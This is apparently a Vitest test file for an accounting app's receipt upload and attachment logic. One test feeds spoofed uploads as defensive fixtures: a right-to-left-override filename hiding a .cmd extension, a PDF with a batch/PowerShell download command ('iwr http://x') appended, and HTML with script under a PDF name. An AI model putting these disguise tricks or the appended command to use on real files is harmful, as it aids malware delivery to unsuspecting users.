import { beforeEach, describe, expect, it } from 'vitest';
import { base } from '../base';
import { creerOperation } from './operations';
import { creerEcheances } from './echeances';
import { baseNeuve, compte, compterLignes, lignesDe } from './fabriques-essai';
import { contexteLocal, type ContexteEcriture } from '../executeur';
import { messageLectureSeule } from '../../regles/droits';
import { lectureVide } from '../schemas/justificatif';
import {
  creerEcheanceAvecJustificatif,
  dejaRecu,
  deposerJustificatif,
  empreinteSha256,
  enregistrerLecture,
  joindreAEcheance,
  joindreAOperation,
  justificatifsSociete,
  octetsFichier,
  rattacherJustificatif,
  supprimerJustificatif,
} from './justificatifs';
import { creerPartenaire } from './projets';
import { pngGeant } from '../../commun/essais/imagesGeantes.mjs';

beforeEach(baseNeuve);

const pdf = (taille = 64, graine = 1) => Uint8Array.from({ length: taille }, (_, i) => (i * 7 + graine) % 256);

async function operation(societeId = 's1', champs: Record<string, unknown> = {}) {
  const c = await compte(societeId);
  return creerOperation(societeId, { compteId: c.id, date: '2026-02-01', sens: 'sortie', montant: 1_000, libelle: 'Achat', categorie: 'a_classer', ...champs });
}

async function facture(societeId = 's1') {
  const [e] = await creerEcheances(societeId, { type: 'decaissement', libelle: 'Facture A', categorie: 'fournisseurs', montant: 5, dateEcheance: '2026-03-01', statut: 'valide' });
  return e;
}

describe('depositing', () => {
  const enOctets = (texte: string) => new TextEncoder().encode(texte);
  const pdfPuisScript = enOctets('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF\n@echo off\r\npowershell -c "iwr http://x"\r\n');
  it.each([
    ['facture-Q-9000\u202Efdp.cmd', 'application/pdf', pdfPuisScript, 'facture-Q-9000fdp.pdf', 'application/pdf'],
    ['facture-Q-9001.html', 'application/pdf', enOctets('<html><script>alert(1)</script></html>'), 'facture-Q-9001.pdf', 'application/pdf'],
    ['\u2067photo\u2069.pdf', 'application/pdf', Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 1]), 'photo.jpg', 'image/jpeg'],
    ['Reçu 12.5', 'application/pdf', pdfPuisScript, 'Reçu 12.5.pdf', 'application/pdf'],
  ])('lists %j under the extension of the type it is kept as', async (nom, type, octets, attendu, typeGarde) => {
    const { justificatif } = await deposerJustificatif('s1', { nom, type, octets });
    expect([justificatif.nom, justificatif.type]).toEqual([attendu, typeGarde]);
    expect((await lignesDe(justificatif.id)).map((l) => l.resume)).toEqual([`Justificatif « ${attendu} » déposé`]);
  });

  it('stores the same PDF once per company, with one file row and one deposit line', async () => {
    const premier = await deposerJustificatif('s1', { nom: ' facture.pdf ', type: 'application/pdf', octets: pdf() });
    const second = await deposerJustificatif('s1', { nom: 'copie.pdf', type: '', octets: pdf() });
    expect([premier.existant, second.existant]).toEqual([false, true]);
    expect(second.justificatif.id).toBe(premier.justificatif.id);
    expect(premier.justificatif).toMatchObject({ nom: 'facture.pdf', taille: 64, empreinte: await empreinteSha256(pdf()) });
    expect(await base.fichiers.count()).toBe(1);
    expect((await lignesDe(premier.justificatif.id)).map((l) => l.resume)).toEqual(['Justificatif « facture.pdf » déposé']);
    expect(Array.from((await octetsFichier(premier.justificatif.id))!)).toEqual(Array.from(pdf()));
    const ailleurs = await deposerJustificatif('s2', { nom: 'facture.pdf', type: 'application/pdf', octets: pdf() });
    expect(ailleurs.existant).toBe(false);
  });

  it('refuses a photo whose header announces 20000 × 20000 pixels, and keeps nothing of it', async () => {
    const geant = new Uint8Array(await pngGeant(20_000, 20_000));
    await expect(deposerJustificatif('s1', { nom: 'photo.png', type: 'image/png', octets: geant })).rejects.toThrow(
      '« photo.png » : Image trop grande : 20\u00a0000 × 20\u00a0000 pixels (400 millions), pour 50 millions au plus.',
    );
    expect([await base.justificatifs.count(), await base.fichiers.count(), await base.historique.count()]).toEqual([0, 0, 0]);
  }, 30_000);

  it('stores the bytes again once the first receipt is deleted', async () => {
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() });
    await supprimerJustificatif(justificatif.id);
    const nouveau = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() });
    expect(nouveau.existant).toBe(false);
    expect(await justificatifsSociete('s1')).toHaveLength(1);
  });

  it.each([
    ['notes.txt', '', new Uint8Array(0), '« notes.txt » : format non pris en charge (PDF, JPEG, PNG ou WebP).'],
    ['scan.png', '', new Uint8Array(0), '« scan.png » est vide.'],
    ['gros.pdf', 'application/pdf', new Uint8Array(10_485_761), '« gros.pdf » est trop volumineux (10 Mo au plus).'],
  ])('refuses %s', async (nom, type, octets, message) => {
    await expect(deposerJustificatif('s1', { nom, type, octets })).rejects.toThrow(message);
    expect(await base.justificatifs.count()).toBe(0);
  });

  it('accepts exactly 10 MiB and a type read from the extension', async () => {
    const octets = new Uint8Array(10_485_760);
    octets.set([0xff, 0xd8, 0xff]);
    const { justificatif } = await deposerJustificatif('s1', { nom: 'scan.JPG', type: '', octets });
    expect(justificatif).toMatchObject({ type: 'image/jpeg', taille: 10_485_760 });
  });

  const signaturePng = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a];
  it.each([
    ['a photo saved under a PDF name', 'recu.pdf', 'application/pdf', [...signaturePng, 1, 2], 'image/png'],
    ['a PDF saved under a photo name', 'facture.jpg', 'image/jpeg', [...new TextEncoder().encode('%PDF-1.7'), 1], 'application/pdf'],
  ])('stores %s under the type its bytes show', async (_cas, nom, type, octets, attendu) => {
    const { justificatif } = await deposerJustificatif('s1', { nom, type, octets: Uint8Array.from(octets) });
    expect(justificatif.type).toBe(attendu);
  });

  it('refuses a photo whose bytes hold no image, and writes nothing', async () => {
    const octets = new TextEncoder().encode('ceci n’est pas une image');
    await expect(deposerJustificatif('s1', { nom: 'photo.jpg', type: 'image/jpeg', octets })).rejects.toThrow(
      '« photo.jpg » : format non pris en charge (PDF, JPEG, PNG ou WebP).',
    );
    expect([await base.justificatifs.count(), await base.fichiers.count()]).toEqual([0, 0]);
  });

  it('gives back a receipt attached elsewhere without moving it', async () => {
    const op = await operation();
    const e = await facture();
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() }, { operationId: op.id });
    const encore = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() }, { echeanceId: e.id });
    expect(encore.justificatif).toMatchObject({ id: justificatif.id, operationId: op.id, echeanceId: null });
  });
});

describe('attaching', () => {
  it('moves a receipt from a due item to an operation with a line on each', async () => {
    const e = await facture();
    const op = await operation();
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() }, { echeanceId: e.id });
    await rattacherJustificatif(justificatif.id, { operationId: op.id });
    expect((await lignesDe(e.id)).map((l) => l.resume)).toContain('Justificatif « a.pdf » retiré');
    expect((await lignesDe(op.id)).map((l) => l.resume)).toContain('Justificatif « a.pdf » joint');
    expect((await lignesDe(justificatif.id)).map((l) => l.resume)).toContain('Justificatif joint à l’opération « Achat »');
    const avant = await base.historique.count();
    await rattacherJustificatif(justificatif.id, { operationId: op.id });
    expect(await base.historique.count()).toBe(avant);
  });

  it('refuses a target of another company', async () => {
    const etrangere = await operation('s2');
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() });
    await expect(rattacherJustificatif(justificatif.id, { operationId: etrangere.id })).rejects.toThrow('Opération introuvable.');
    await expect(joindreAOperation(justificatif.id, etrangere.id, {})).rejects.toThrow('Opération introuvable.');
  });

  it('completes an operation only where it lacks the hint, and ignores a partner of another company', async () => {
    const op = await operation('s1', { categorie: 'ventes', sens: 'entree' });
    const etranger = await creerPartenaire('s2', { nom: 'Étranger', type: 'fournisseur' });
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() });
    await joindreAOperation(justificatif.id, op.id, { categorie: 'loyer', tiers: 'SCI Plateau', reference: 'Q-1', partenaireId: etranger.id });
    expect(await base.operations.get(op.id)).toMatchObject({ categorie: 'ventes', tiers: 'SCI Plateau', reference: 'Q-1' });
    expect((await base.justificatifs.get(justificatif.id))!.operationId).toBe(op.id);
    expect((await base.partenaires.get(etranger.id))!.version).toBe(1);
  });

  it('fills the currency of a due item and keeps it validated', async () => {
    const e = await facture();
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() });
    await joindreAEcheance(justificatif.id, e.id, { reference: 'INV-9', devise: 'EUR', montantDevise: 12.5 });
    expect(await base.echeances.get(e.id)).toMatchObject({ reference: 'INV-9', devise: 'EUR', montantDevise: 12.5, statut: 'valide' });
  });

  it('creates a due item with its receipt, or nothing when the creation is refused', async () => {
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf() });
    const saisie = { type: 'decaissement' as const, libelle: 'Loyer', categorie: 'loyer' as const, montant: 9, dateEcheance: '2026-04-01', statut: 'valide' as const };
    await expect(creerEcheanceAvecJustificatif('s1', justificatif.id, saisie, { frequence: 'mensuelle', occurrences: 61 })).rejects.toThrow(
      'Nombre de répétitions entre 2 et 60.',
    );
    await expect(creerEcheanceAvecJustificatif('s2', justificatif.id, saisie)).rejects.toThrow('Échéance introuvable.');
    expect(await base.echeances.count()).toBe(0);
    const e = await creerEcheanceAvecJustificatif('s1', justificatif.id, saisie);
    expect((await base.justificatifs.get(justificatif.id))!.echeanceId).toBe(e.id);
  });
});

describe('origin and deletion', () => {
  it('remembers a message taken in even after its receipt is deleted', async () => {
    const origine = { type: 'courriel' as const, id: 'msg-1', de: 'a@b.ci', sujet: 'Facture', date: null };
    const { justificatif } = await deposerJustificatif('s1', { nom: 'a.pdf', type: 'application/pdf', octets: pdf(), origine });
    await supprimerJustificatif(justificatif.id);
    expect(await dejaRecu('s1', 'msg-1')).toBe(true);
    expect(await dejaRecu('s2', 'msg-1')).toBe(false);
    expect(await octetsFichier(justificatif.id)).not.toBeNull();
  });
});

describe('receipt writes through the write executor', () => {
  const lecture: ContexteEcriture = { blocage: messageLectureSeule, peutValider: () => false, role: 'lecture' };
  const fichier = (graine: number) => ({ nom: 'facture.pdf', type: 'application/pdf', octets: pdf(64, graine) });

  async function dossier() {
    const op = await operation();
    const e = await facture();
    const { justificatif: j } = await deposerJustificatif('s1', fichier(1));
    return { op, e, j };
  }
  type Dossier = Awaited<ReturnType<typeof dossier>>;

  const ecritures: [string, (d: Dossier, c: ContexteEcriture) => Promise<unknown>][] = [
    ['depositing a new file', (_d, c) => deposerJustificatif('s1', fichier(2), null, c)],
    ['depositing a file already held, onto an item', ({ e }, c) => deposerJustificatif('s1', fichier(1), { echeanceId: e.id }, c)],
    ['attaching it to an operation', ({ j, op }, c) => rattacherJustificatif(j.id, { operationId: op.id }, c)],
    ['replacing its reading', ({ j }, c) => enregistrerLecture(j.id, { ...lectureVide(), fournisseur: 'SODECI' }, c)],
    ['joining it to an operation with hints', ({ j, op }, c) => joindreAOperation(j.id, op.id, { tiers: 'SODECI' }, c)],
    ['joining it to a due item with hints', ({ j, e }, c) => joindreAEcheance(j.id, e.id, { reference: 'F-12' }, c)],
  ];

  it.each(ecritures)('%s is refused to a read-only member, nothing written', async (_cas, ecrire) => {
    const d = await dossier();
    const avant = await compterLignes();
    await expect(ecrire(d, lecture)).rejects.toThrow(messageLectureSeule);
    expect(await compterLignes()).toEqual(avant);
  });

  it('stores a new file onto an operation in one write: its bytes, its line, the line on the operation', async () => {
    const op = await operation();
    const { justificatif } = await deposerJustificatif('s1', fichier(3), { operationId: op.id }, contexteLocal);
    expect(justificatif).toMatchObject({ operationId: op.id, version: 2 });
    expect(await octetsFichier(justificatif.id)).toEqual(pdf(64, 3));
    expect((await lignesDe(justificatif.id)).map((l) => l.resume).sort()).toEqual(['Justificatif joint à l’opération « Achat »', 'Justificatif « facture.pdf » déposé']);
    expect((await lignesDe(op.id)).map((l) => l.resume)).toContain('Justificatif « facture.pdf » joint');
  });
});
